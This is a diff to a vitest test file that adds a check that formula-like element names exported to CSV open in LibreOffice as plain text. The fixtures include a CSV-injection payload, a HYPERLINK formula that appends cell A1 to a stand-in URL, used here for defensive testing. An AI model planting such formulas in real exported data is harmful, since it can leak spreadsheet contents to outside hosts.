@@ -2,7 +2,7 @@ import { readFileSync, readdirSync } from 'node:fs';
 import { join } from 'node:path';
 import { strFromU8, unzipSync } from 'fflate';
 import { describe, expect, it } from 'vitest';
-import { buildProcessDocument, resourceNames, resultsWorkbook, writeDocx } from '../../src/report/index.js';
+import { buildProcessDocument, elementsCsv, resourceNames, resultsWorkbook, writeDocx } from '../../src/report/index.js';
 import type { Scenario } from '../../src/scenario/types.js';
 import { graph, headings } from './document-fixtures.js';
 import { convert, realPng, requireOffice, soffice } from './document-office.js';
@@ -87,5 +87,23 @@ describe('written files opened by LibreOffice', () => {
     const summary = sheet('Summary');
     expect(summary[0]).toEqual(['Section', 'Id', 'Name', 'Metric', 'Value']);
     expect(summary.some((row) => row.includes('510'))).toBe(true);
+  });
+
+  officeIt('reads names that look like formulas in a CSV as the text they are, not as figures', { timeout: 240_000 }, () => {
+    const named = graph(
+      {
+        start: { type: 'start', name: '=1+1' },
+        t1: { type: 'task', name: '=HYPERLINK("http://example.com/?"&A1,"open")' },
+        t2: { type: 'task', name: '-2' },
+      },
+      [['f0', 'start', 't1'], ['f1', 't1', 't2']],
+    );
+    const result = runResult({ elements: record({ start: elementMetrics(), t1: elementMetrics(), t2: elementMetrics() }) });
+    const csv = new TextEncoder().encode(elementsCsv(named, result));
+    const ods = unzipSync(readFileSync(join(convert('elements.csv', csv, 'ods'), 'elements.ods')));
+    const content = strFromU8(ods['content.xml']);
+    expect(content).not.toContain('table:formula');
+    const text = content.replace(/&apos;/g, "'").replace(/&quot;/g, '"').replace(/&amp;/g, '&');
+    for (const name of ['=1+1', '=HYPERLINK("http://example.com/?"&A1,"open")', '-2']) expect(text).toContain(`<text:p>'${name}</text:p>`);
   });
 });
